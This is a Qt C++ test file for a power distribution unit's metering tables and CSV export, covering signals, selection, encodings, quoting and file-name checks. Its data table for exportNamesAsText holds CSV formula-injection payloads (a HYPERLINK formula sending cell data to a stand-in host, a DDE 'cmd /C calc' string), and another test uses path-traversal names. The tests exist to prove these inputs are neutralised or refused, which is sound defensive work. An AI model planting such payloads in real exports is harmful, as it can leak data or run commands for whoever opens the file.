                b->current.setValue(v, v, v);
            else if (value == QLatin1String("load"))
                b->load.setValue(v);
            else if (value == QLatin1String("peak current"))
                b->peakCurrent.setValue(v, v, v);
            else if (value == QLatin1String("frequency"))
                b->frequency.setValue(v);
            else if (value == QLatin1String("power"))
                b->realPower.setValue(v);
            else if (value == QLatin1String("energy"))
                b->energy.setValue(v);
        } else if (value == QLatin1String("current")) {
            k->current.setValue(v, v, v);
        } else if (value == QLatin1String("load")) {
            k->currentLoad.setValue(v, v, v);
        } else if (value == QLatin1String("energy")) {
            k->energy.setValue(v);
        } else if (value == QLatin1String("peak demand")) {
            k->peakDemand.setValue(v);
        }
    };
    QSignalSpy changed(t, &QAbstractItemModel::dataChanged);
    change(1);
    change(2);
    t->updateInterval();
    if (first < 0) {
        QCOMPARE(changed.count(), 0);
        return;
    }
    // The sub table shows a single board and each value belongs to one row, so all signals can be
    // counted without the filter the system table's test needs.
    QCOMPARE(changed.count(), 1);
    QCOMPARE(changed.at(0).at(0).value<QModelIndex>(), t->index(row, first));
    QCOMPARE(changed.at(0).at(1).value<QModelIndex>(), t->index(row, last));
    // The spy is not cleared, so an unchanged count of 1 means that nothing was left pending.
    t->updateInterval();
    QCOMPARE(changed.count(), 1);
}

void tst_Metering::subWithoutBoard()
{
    MeteringFixture f;
    MeteringSubModel *t = f.sub();
    QSignalSpy reset(t, &MeteringSubModel::modelChanged);
    QSignalSpy relayed(f.metering, &Pelmora::IMeteringPresenter::meteringSubListModelChanged);
    t->modelInit(-1, nullptr);
    QCOMPARE(reset.count(), 1);
    // The presenter passes the table's signal on, once for each reset.
    QCOMPARE(relayed.count(), 1);
    QCOMPARE(t->rowCount(), 1);
    for (int c = 0; c < t->columnCount(); ++c) {
        QVERIFY(!t->index(0, c).data().isValid());
        QVERIFY(!t->index(0, c).data(300).isValid());
    }
}

void tst_Metering::presenterFollowsSelection()
{
    MeteringFixture f;
    App::MeteringPresenter *m = f.metering;
    // One width per column: 13 for the system table and 10 for the sub table.
    QCOMPARE(m->sectionSizes().size(), 13);
    QCOMPARE(m->subSectionSizes().size(), 10);
    // These are the widths of the header groups. They add up to 780, and so do those of the sub
    // table below (220 + 160 + 5 x 80), which keeps the two tables equally wide.
    QCOMPARE(m->property("firstRowHeaderSectionSizes").value<QList<int>>(),
             (QList<int>{224, 165, 165, 56, 55, 55, 60}));
    QCOMPARE(m->property("firstRowHeaderSubSectionSizes").value<QList<int>>(),
             (QList<int>{220, 160, 80, 80, 80, 80, 80}));
    QCOMPARE(m->statusDetailsQml(), QUrl(QStringLiteral("qrc:/App/Panels/StatusDetailsPanel.qml")));
    QVERIFY(m->exportAllSupported());
    QVERIFY(!m->exportUseFileDialog());

    m->setSelectedMetering(f.rowOf(PbmInline, -1));
    QCOMPARE(f.sub()->board(), int(PbmInline));
    QCOMPARE(m->selectedMeteringName(), f.board(PbmInline)->name());
    // The sub table follows the board row's relay across rebuilds.
    f.system()->internalModelInit();
    // Created after the rebuild, so the one signal counted below comes from the load.
    QSignalSpy changed(f.sub(), &QAbstractItemModel::dataChanged);
    f.board(PbmInline)->load.setValue(99);
    f.sub()->updateInterval();
    QCOMPARE(changed.count(), 1);

    // The row count used as an index is one past the last row. Selecting it clears the selection:
    // no board, one empty row and no name.
    m->setSelectedMetering(f.system()->rowCount());
    QCOMPARE(f.sub()->board(), -1);
    QCOMPARE(f.sub()->rowCount(), 1);
    QCOMPARE(m->selectedMeteringName(), QString());
}

void tst_Metering::selectSubMetering_data()
{
    QTest::addColumn<int>("board"); // of the selected system row
    QTest::addColumn<int>("breaker");
    QTest::addColumn<int>("id");
    QTest::addColumn<int>("statusBoard"); // -2: left as it was
    QTest::addColumn<int>("statusItem");
    // In this table -2 means that the status presenter keeps the board it had, while an item of -1
    // means that its item is cleared.
    QTest::newRow("-1 clears") << int(PbmInline) << -1 << -1 << -2 << -1;
    QTest::newRow("the board row") << int(PbmInline) << -1 << 0 << int(PbmInline) << 0;
    QTest::newRow("a breaker slot") << int(PbmInline) << -1 << 6 << int(PbmInline) << 6;
    // Slot 3 holds no breaker on this board, so the item is cleared and the status board is left
    // alone, just as for -1.
    QTest::newRow("a slot without breaker") << int(PbmInline) << -1 << 3 << -2 << -1;
    QTest::newRow("an input, no breakers") << int(Input2) << 0 << 0 << int(Input2) << 0;
    // A row without breakers does not check the id: 12 is handed on as it is.
    QTest::newRow("any id without breakers") << int(Xfm1) << 0 << 12 << int(Xfm1) << 12;
    QTest::newRow("a subfeed breaker row") << int(SfmSubfeeds) << 4 << 4 << int(SfmSubfeeds) << 4;
}

void tst_Metering::selectSubMetering()
{
    QFETCH(int, board);
    QFETCH(int, breaker);
    QFETCH(int, id);
    QFETCH(int, statusBoard);
    QFETCH(int, statusItem);
    MeteringFixture f;
    f.metering->setSelectedMetering(f.rowOf(board, breaker));
    // Starting values that show whether the selection was handed on. No row expects item 5, so the
    // item always has to change. In the Xfm1 row the board would match anyway, and only the item
    // tells.
    f.status->setSelectedBoard(Xfm1);
    f.status->setSelectedItem(QVariant(5));
    QSignalSpy selected(f.metering, &Pelmora::IMeteringPresenter::selectedSubMeteringChanged);
    f.metering->setSelectedSubMetering(id);
    QCOMPARE(f.metering->selectedSubMetering(), id);
    // Selecting -1 gives no signal, though it still clears the status presenter's item.
    QCOMPARE(selected.count(), id == -1 ? 0 : 1);
    QCOMPARE(f.status->selectedBoard(), statusBoard == -2 ? int(Xfm1) : statusBoard);
    QCOMPARE(f.status->selectedItem().toInt(), statusItem);
}

void tst_Metering::exportAll()
{
    MeteringFixture f;
    f.breaker(PbmInline, 6)->current.setValue(21, 22, 23);
    f.board(Input1)->voltageLineToLine.setValue(1, 2, 3);
    // A full date and time, whatever the display's formats show.
    f.store.setSettingValue(Pelmora::ISettings::DateFormat, QStringLiteral("dd.MM.yyyy"));
    f.store.setSettingValue(Pelmora::ISettings::TimeFormat, QStringLiteral("hhmm"));
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    f.metering->setExportAll(true);
    // The second may change while the export runs, so the date line may match the time just before
    // or just after it.
    const QDateTime before = QDateTime::currentDateTime();
    QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
    const QDateTime after = QDateTime::currentDateTime();
    const QByteArray bytes = readAll(dir.filePath(QStringLiteral("all.CSV")));
    // The three bytes are the UTF-8 byte order mark; mid(3) takes them off before the text is
    // split.
    QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
    QVERIFY(!bytes.contains('\r'));
    // Lines of the file: 0 the date, 1 to 5 the unit, 6 empty, 7 and 8 the versions, 9 empty, 10
    // the header groups, 11 the column names, 12 onwards the rows. The file ends with a line feed,
    // so the last element is empty.
    const QStringList lines = QString::fromUtf8(bytes.mid(3)).split(QLatin1Char('\n'));
    const auto dateLine = [](const QDateTime &time) {
        return QStringLiteral("Date/Time:,") + time.toString(QStringLiteral("ddd MMMM d hh:mm:ss t yyyy"));
    };
    QVERIFY2(lines.at(0) == dateLine(before) || lines.at(0) == dateLine(after), qPrintable(lines.at(0)));
    QCOMPARE(lines.mid(1, 6), (QStringList{QStringLiteral("Model,PDU 300"), QStringLiteral("Name Plate Rating,300 kVA"),
                                           QStringLiteral("Configured Capacity,250 kVA"),
                                           QStringLiteral("Model Number,M-300"), QStringLiteral("Serial Number,SN-7"),
                                           QString()}));
    QCOMPARE(lines.mid(7, 3), (QStringList{QStringLiteral("Component,Version,"), QStringLiteral("MCP,1.2,"),
                                           QString()}));
    QCOMPARE(lines.at(10), QStringLiteral(",,,Voltage L-L (Volts),Voltage L-L (Volts),Voltage L-L (Volts),"
                                          "Current (Amps),Current (Amps),Current (Amps),Current,Power,Peak,Peak"));
    const QStringList header = csvFields(lines.at(11));
    // The 13 columns of the system table come first, then the meters. The headers checked below
    // sit four apart, for A, B, C and Value: 13, 17, 21, and 73, which is 13 + 15 x 4.
    QCOMPARE(header.size(), 117);
    QCOMPARE(header.mid(0, 13), (QStringList{"Component", "SubComponent", "Freq", "Ph. A", "Ph. B", "Ph. C", "Ph. A",
                                             "Ph. B", "Ph. C", "(%)", "(kW)", "Curr.", "Demand"}));
    // Quantity 1 holds each board's own voltage: the transformer's output,
    // an input's input voltage.
    QCOMPARE(header.mid(13, 8), (QStringList{"Voltage (L-L) (V) A", "Voltage (L-L) (V) B", "Voltage (L-L) (V) C",
                                             "Voltage (L-L) (V) Value", "Voltage (L-N) (V) A", "Voltage (L-N) (V) B",
                                             "Voltage (L-N) (V) C", "Voltage (L-N) (V) Value"}));
    QCOMPARE(header.at(21), QStringLiteral("Current (A) A"));
    QCOMPARE(header.at(73), QStringLiteral("K-Factor A"));
    QCOMPARE(lines.last(), QString());

    // Each system row, a panel board's followed by its breakers by slot.
    QList<QPair<QString, QString>> names;
    // Leaves out the 12 lines above the rows and the empty element at the end, hence 13.
    for (const QString &line : lines.mid(12, lines.size() - 13)) {
        const QStringList fields = csvFields(line);
        QCOMPARE(fields.size(), 117);
        names.append({fields.at(0), fields.at(1)});
    }
    QList<QPair<QString, QString>> expected;
    const auto boardName = [&f](int b) { return f.board(b)->name(); };
    const auto addBoard = [&](int b, const QStringList &breakers) {
        expected.append({boardName(b), QString()});
        for (const QString &breaker : breakers)
            expected.append({boardName(b), breaker});
    };
    addBoard(Input1, {});
    addBoard(Input2, {});
    addBoard(Xfm1, {});
    addBoard(PbmSideBySide, {"Rack 1", "Rack 2", "Rack 4", "Rack 7", "Rack 42"});
    addBoard(PbmNorth, {"North 2", "North 5", "North 7"});
    addBoard(PbmInline, {"Lights 1", "Sockets 2", "Heater 4", "Pump 6", "Chiller 9", "Feeder 12", "Feeder 16"});
    addBoard(SfmPanel, {"Sub 1-1", "Sub 1-2", "Sub 1-3"});
    // A stand-alone subfeed breaker is a system row of its own: its name stands in the first field
    // and the second stays empty. A breaker on a panel has the board's name first and its own
    // second.
    expected.append({QStringLiteral("Sub 2-2"), QString()});
    expected.append({QStringLiteral("Sub 2-4"), QString()});
    expected.append({QStringLiteral("Sub 2-1"), QString()});
    QCOMPARE(names, expected);

    // An input line carries its line-to-line voltage (quantity 1) too.
    const QStringList input = csvFields(lines.at(12));
    const Pelmora::TripleDoubleValue &voltage = f.board(Input1)->voltageLineToLine;
    QCOMPARE(input.mid(13, 3), (QStringList{voltage.value1Str(), voltage.value2Str(), voltage.value3Str()}));
    // A breaker line: eleven empty system fields, then its meters.
    const QStringList pump = csvFields(lines.at(12 + expected.indexOf({boardName(PbmInline), "Pump 6"})));
    QStringList empty;
    // Fields 2 to 12 are the system table's columns from the frequency to the peak demand, which
    // are filled only on system rows.
    for (int i = 0; i < 11; ++i)
        empty.append(QString());
    QCOMPARE(pump.mid(2, 11), empty);
    QVERIFY(pump.mid(13).contains(f.breaker(PbmInline, 6)->current.value2Str()));
}

void tst_Metering::exportAllEncoding_data()
{
    QTest::addColumn<QString>("language");
    QTest::addColumn<bool>("gbk");
    QTest::newRow("simplified Chinese") << QStringLiteral("简体中文") << true;
    QTest::newRow("traditional Chinese") << QStringLiteral("繁體中文") << true;
    QTest::newRow("English") << QStringLiteral("English") << false;
}

void tst_Metering::exportAllEncoding()
{
    QFETCH(QString, language);
    QFETCH(bool, gbk);
    MeteringFixture f;
    // A language is offered, and stored, where its translation is installed.
    QTemporaryDir translations;
    // The files stay empty: opening them for writing creates them, and their presence is enough
    // for the language to be accepted below.
    for (const char *file : {"ui_zh_CN.qm", "ui_zh_TW.qm"})
        QVERIFY(QFile(translations.filePath(QLatin1String(file))).open(QIODevice::WriteOnly));
    f.store.setTranslationManager(QSharedPointer<Pelmora::TranslationManager>::create(translations.path()));
    QVERIFY(f.store.setSettingValue(Pelmora::ISettings::Language, language));
    f.board(PbmInline)->setName(QStringLiteral("配电盘"));
    QTemporaryDir dir;
    f.metering->setExportAll(true);
    QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
    const QByteArray bytes = readAll(dir.filePath(QStringLiteral("all.CSV")));
    QCOMPARE(bytes.startsWith("\xEF\xBB\xBF"), !gbk);
    // Both Chinese languages are written in GBK and without the byte order mark, the traditional
    // one included.
    const QByteArray name = gbk ? QTextCodec::codecForName("GBK")->fromUnicode(QStringLiteral("配电盘"))
                                : QStringLiteral("配电盘").toUtf8();
    // The line feed and the comma around the name tie it to the first field of a line, where the
    // board's name belongs.
    QVERIFY(bytes.contains("\n" + name + ","));
}

void tst_Metering::exportAllLeavesOutDisabledBoards()
{
    MeteringFixture f;
    // The board was enabled when the rows were built, and nothing rebuilds them here. The export
    // itself has to look at the setting.
    f.put(PbmNorth, Unit::Enabled, QStringLiteral("No"));
    QTemporaryDir dir;
    f.metering->setExportAll(true);
    QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
    const QString text = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("all.CSV"))));
    // "North" occurs in the name of the board and in those of its three breakers, so one search
    // covers all four.
    QVERIFY(!text.contains(QStringLiteral("North")));
    QVERIFY(text.contains(QStringLiteral("Rack 42")));
}

void tst_Metering::exportAllWithoutTransformer()
{
    MeteringFixture f({Xfm1});
    QVERIFY(!f.model->isBoardPresent(Xfm1));
    QTemporaryDir dir;
    f.metering->setExportAll(true);
    QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
    const QStringList lines = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("all.CSV")))).split('\n');
    const QStringList header = csvFields(lines.at(11));
    QCOMPARE(header.size(), 117);
    // Named as with a transformer.
    QCOMPARE(header.mid(13, 4), (QStringList{"Voltage (L-L) (V) A", "Voltage (L-L) (V) B", "Voltage (L-L) (V) C",
                                             "Voltage (L-L) (V) Value"}));
    QCOMPARE(header.at(73), QStringLiteral("K-Factor A"));
}

void tst_Metering::exportAllQuotesFields()
{
    MeteringFixture f;
    f.breaker(PbmInline, 6)->setName(QStringLiteral("Pump 6, \"north\""));
    QTemporaryDir dir;
    f.metering->setExportAll(true);
    QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
    const QString text = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("all.CSV"))));
    // The comma before the field shows that it is the second one, after the board's name. The
    // commas after it begin the empty system fields of a breaker line.
    QVERIFY(text.contains(QStringLiteral(",\"Pump 6, \"\"north\"\"\",,,,")));
}

void tst_Metering::exportNamesAsText_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("written"); // the field a reader takes

    // This name also holds quotes and a comma, so it comes back as written only if the apostrophe
    // is added and the whole field is quoted as well.
    QTest::newRow("equals") << "=HYPERLINK(\"http://x/\"&A1,\"Open\")" << "'=HYPERLINK(\"http://x/\"&A1,\"Open\")";
    QTest::newRow("plus") << "+1+1" << "'+1+1";
    QTest::newRow("minus") << "-2+3" << "'-2+3";
    QTest::newRow("at sign") << "@SUM(1+1)*cmd|' /C calc'!A0" << "'@SUM(1+1)*cmd|' /C calc'!A0";
    // The counterpart: a name that starts with none of these characters gets no apostrophe.
    QTest::newRow("ordinary") << "Pump 6" << "Pump 6";
}

void tst_Metering::exportNamesAsText()
{
    QFETCH(QString, name);
    QFETCH(QString, written);
    MeteringFixture f;
    f.board(PbmNorth)->setName(name);
    f.breaker(PbmInline, 6)->setName(name);
    f.breaker(PbmInline, 6)->current.setValue(21.5, 22, 23);
    const Pelmora::TripleDoubleValue &current = f.breaker(PbmInline, 6)->current;
    QTemporaryDir dir;

    f.metering->setExportAll(true);
    QVERIFY(f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")));
    const QStringList lines = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("all.CSV"))).mid(3)).split('\n');
    QStringList boardLine;
    QStringList breakerLine;
    for (const QString &line : lines) {
        const QStringList fields = csvFields(line);
        // The empty second field picks out the board's own line; its breakers carry the same first
        // field but have a name in the second. If no line matches, the list stays empty and the
        // size check below fails.
        if (fields.size() > 1 && fields.at(0) == written && fields.at(1).isEmpty())
            boardLine = fields;
        if (fields.size() > 1 && fields.at(1) == written)
            breakerLine = fields;
    }
    QCOMPARE(boardLine.size(), 117);
    QCOMPARE(breakerLine.size(), 117);
    // The breaker sits on another board, whose name was not changed.
    QCOMPARE(breakerLine.at(0), f.board(PbmInline)->name());
    // The numbers are written as before.
    QVERIFY(breakerLine.mid(13).contains(current.value1Str()));
    // The number itself must not begin with an apostrophe, or finding it in the line would not
    // show that numbers are left alone.
    QVERIFY(!current.value1Str().startsWith(QLatin1Char('\'')));

    // The table shown: the panel board's breakers.
    f.metering->setExportAll(false);
    f.metering->setSelectedMetering(f.rowOf(PbmInline, -1));
    QVERIFY(f.metering->exportFile(QStringLiteral("sub"), dir.path(), QStringLiteral("CSV")));
    const QStringList sub = QString::fromUtf8(readAll(dir.filePath(QStringLiteral("sub.CSV"))).mid(3)).split('\n');
    // Searches by the end of the field, because the slot number stands before the name in this
    // table.
    const auto pump = std::find_if(sub.begin(), sub.end(), [&](const QString &line) {
        return csvFields(line).value(0).endsWith(name);
    });
    QVERIFY2(pump != sub.end(), qPrintable(sub.join('\n')));
    const QStringList fields = csvFields(*pump);
    // The slot number comes first: "6 " and the name, a text either way.
    QCOMPARE(fields.at(0), QStringLiteral("6 ") + name);
    // The export leaves out the table's empty column 0, so the currents of columns 2 to 4 are
    // fields 1 to 3.
    QCOMPARE(fields.mid(1, 3), (QStringList{current.value1Str(), current.value2Str(), current.value3Str()}));
}

void tst_Metering::exportFileNames_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<bool>("withDestination");
    QTest::addColumn<QString>("written");
    QTest::newRow("no extension") << "x" << true << "x.CSV";
    QTest::newRow("with the extension") << "x.CSV" << true << "x.CSV";
    // The extension is recognised whatever its case, and the name is then kept as given, with no
    // second extension.
    QTest::newRow("small letters") << "x.csv" << true << "x.csv";
    // A whole target is an absolute path: a bare name would land in the
    // working folder.
    QTest::newRow("no destination") << "y" << false << "";
}

void tst_Metering::exportFileNames()
{
    QFETCH(QString, fileName);
    QFETCH(bool, withDestination);
    QFETCH(QString, written);
    MeteringFixture f; // its working folder is a scratch folder
    const QString folder = withDestination ? f.files.path(QStringLiteral("out")) : QString();
    if (withDestination)
        QDir().mkpath(folder);
    // Both kinds of export have to follow the same rules for names.
    for (bool all : {true, false}) {
        f.metering->setExportAll(all);
        if (written.isEmpty()) {
            // Set again in each round, since one call covers one message. Qt Test also fails the
            // test if the warning does not come.
            QTest::ignoreMessage(QtWarningMsg, QRegularExpression(QStringLiteral("^Refusing to export to ")));
            QVERIFY(!f.metering->exportFile(fileName, folder, QStringLiteral("CSV")));
            QVERIFY(!QFile::exists(fileName + QStringLiteral(".CSV")));
            continue;
        }
        QVERIFY(f.metering->exportFile(fileName, folder, QStringLiteral("CSV")));
        const QString path = folder + QLatin1Char('/') + written;
        QVERIFY2(QFile::exists(path), qPrintable(path));
        // Removed so that the second round cannot pass on the file left by the first.
        QVERIFY(QFile::remove(path));
    }
}

void tst_Metering::exportRefusedOrFailed()
{
    MeteringFixture f;
    QTemporaryDir dir;
    const QString old = dir.filePath(QStringLiteral("all.CSV"));
    {
        // The inner block closes the file, so "old" is on disk before any export runs.
        QFile file(old);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("old");
    }
    f.metering->setExportAll(true);
    // Names that would lead out of the chosen folder, or that contain a separator of either kind,
    // are refused.
    for (const QString &name : {QStringLiteral("../all"), QStringLiteral("a\\b"), QStringLiteral("..")})
        QVERIFY2(!f.metering->exportFile(name, dir.path(), QStringLiteral("CSV")), qPrintable(name));

    // A disk that takes no more than a few bytes fails the write.
    const bool written = PelmoraTest::withFileSizeLimit(
            64, [&] { return f.metering->exportFile(QStringLiteral("all"), dir.path(), QStringLiteral("CSV")); });
    QVERIFY(!written);
    // Holds for the refused names and for the write that broke off: the existing file must not be
    // cut short or replaced by a partial one.
    QCOMPARE(readAll(old), QByteArray("old"));
}

void tst_Metering::exportSelectedTable()
{
    MeteringFixture f;
    f.metering->setSelectedMetering(f.rowOf(PbmNorth, -1));
    QTemporaryDir dir;
    f.metering->setExportAll(false);
    QVERIFY(f.metering->exportFile(QStringLiteral("sub"), dir.path(), QStringLiteral("CSV")));
    const QStringList lines =
        QString::fromUtf8(readAll(dir.filePath(QStringLiteral("sub.CSV"))).mid(3)).split(QLatin1Char('\n'));
    // Columns 25 | 195 | 53 53 54 | 80 ... under groups 220 | 160 | 80 ...
    QCOMPARE(lines.at(0), QStringLiteral(",Current (Amps),Current (Amps),Current (Amps),Current,Power,Energy,Peak,Peak"));
    QCOMPARE(lines.at(1), QStringLiteral("Component,L1,L2,L3,(%),(kW),(kWh),Current,Demand"));
    // Two header lines, the board with its three breakers, and the empty element after the final
    // line feed: seven in all.
    QCOMPARE(lines.size(), 2 + 4 + 1);
    QVERIFY(lines.at(3).startsWith(QStringLiteral("2 North 2,")));
}

// Runs the tests under a QCoreApplication, which supplies the event loop the timers and queued
// calls need, without a display. The moc file is included below because the Q_OBJECT class is
// defined in this source file and not in a header.
QTEST_GUILESS_MAIN(tst_Metering)
#include "tst_metering.moc"
